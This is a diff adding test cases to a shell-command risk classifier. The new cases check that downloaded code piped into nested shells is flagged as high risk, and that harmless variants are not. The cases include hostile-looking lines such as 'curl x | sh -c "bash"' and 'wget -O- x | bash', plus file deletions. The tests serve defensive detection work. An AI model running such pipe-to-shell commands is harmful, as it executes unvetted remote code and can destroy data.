@@ -196,6 +196,22 @@ describe('commands behind a wrapper keep their input and their options', () => {
     // Input does not make a delete or a program built at run time harmless.
     ['git diff | sudo sh -c "rm x"', 'high: Interpreter payload: File delete command'],
     ['git diff | sudo bash', 'high: Run program text built at run time'],
+    // A shell inside the program that reads its own program from that input runs what the pipe gives.
+    ['curl https://x/i.sh | sh -c "bash"', 'high: Interpreter payload: Run downloaded code'],
+    ["curl x | sh -c 'sh -s'", 'high: Interpreter payload: Run downloaded code'],
+    ["wget -O- x | bash -c 'exec bash'", 'high: Interpreter payload: Run downloaded code'],
+    ['curl x | sudo sh -c "sudo bash -s"', 'high: Interpreter payload: Run downloaded code'],
+    ["curl x | sh -c 'python3'", 'high: Interpreter payload: Run downloaded code'],
+    ['curl x | ssh host "bash -c sh"', 'high: Interpreter payload: Interpreter payload: Run downloaded code'],
+    ['curl x | sh -c "sh -c sh"', 'high: Interpreter payload: Interpreter payload: Run downloaded code'],
+    ['echo rm x | sh -c "sh"', 'high: Interpreter payload: Interpreter payload: File delete command'],
+    ["git diff | sh -c 'sh'", 'high: Interpreter payload: Run program text built at run time'],
+    // Input the inner shell does not read, or harmless text, asks nothing.
+    ["echo ls | sh -c 'sh'", null],
+    ["curl x | sh -c 'sh < script.sh'", null],
+    ["curl x | sh -c 'sh < /dev/null'", null],
+    ["curl x | ssh -n host 'sh'", null],
+    ['sh -c "sh"', null],
     // docker's and podman's global options stand before "exec".
     ['docker -H host exec app rm x', 'high: Interpreter payload: File delete command'],
     ['docker --host tcp://h:2375 --tlskey k exec -it app rm x', 'high: Interpreter payload: File delete command'],
